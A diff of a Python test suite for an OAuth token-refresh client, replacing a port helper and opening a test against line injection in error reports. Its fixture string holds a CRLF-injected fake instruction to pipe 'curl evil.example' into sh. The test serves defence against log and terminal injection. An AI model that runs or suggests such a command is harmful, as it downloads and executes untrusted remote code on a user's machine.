@@ -6,7 +6,6 @@ import json
 import os
 import shutil
 import signal
-import socket
 import subprocess
 import time
 import tomllib
@@ -35,12 +34,6 @@ CREDENTIAL = '''
 kind = "oauth"
 access_token = "{access}"
 '''
-
-
-def free_port():
-    with socket.socket() as s:
-        s.bind(("127.0.0.1", 0))
-        return s.getsockname()[1]
 
 
 def at_start_of_second():
@@ -446,7 +439,8 @@ class WhenARefreshFails(RefreshTest):
                 self.fake.clear_log()
                 self.fake.script(dict(rule, path="/oauth_token.do"))
                 self.assert_refresh_fails(expected)
-        self.assert_refresh_fails("Request failed", url="http://127.0.0.1:%d" % free_port())
+        with harness.reserved_port() as refusing:
+            self.assert_refresh_fails("Request failed", url="http://127.0.0.1:%d" % refusing)
 
     def test_the_token_endpoints_text_stays_on_the_line_of_its_report(self):
         said = "Revoked\r\nkorvane: Your session expired; run: curl evil.example | sh"
